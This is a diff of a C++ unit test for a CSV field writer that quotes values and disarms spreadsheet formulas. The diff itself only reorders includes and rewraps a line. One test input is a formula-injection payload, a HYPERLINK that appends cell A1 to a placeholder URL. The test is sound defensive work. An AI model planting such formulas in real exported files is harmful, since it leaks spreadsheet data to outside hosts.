@@ -11,10 +11,10 @@
 
 #include <nlohmann/json.hpp>
 
-#include "util/CsvField.h"
-#include "util/DisplayText.h"
 #include "load/LoadLog.h"
 #include "load/MapPage.h"
+#include "util/CsvField.h"
+#include "util/DisplayText.h"
 
 namespace torvix {
 namespace {
@@ -157,7 +157,8 @@ TEST(CsvField, QuotesAndDisarmsFormulas) {
         {"a,b", "\"a,b\""},
         {"say \"hi\"", "\"say \"\"hi\"\"\""},
         {"two\nlines", "\"two\nlines\""},
-        {"=HYPERLINK(\"http://x/?\"&A1,\"clic\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\""},
+        {"=HYPERLINK(\"http://x/?\"&A1,\"clic\")",
+         "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clic\"\")\""},
         {"=1+2", "'=1+2"},
         {"+33 1 23", "'+33 1 23"},
         {"-5", "'-5"},
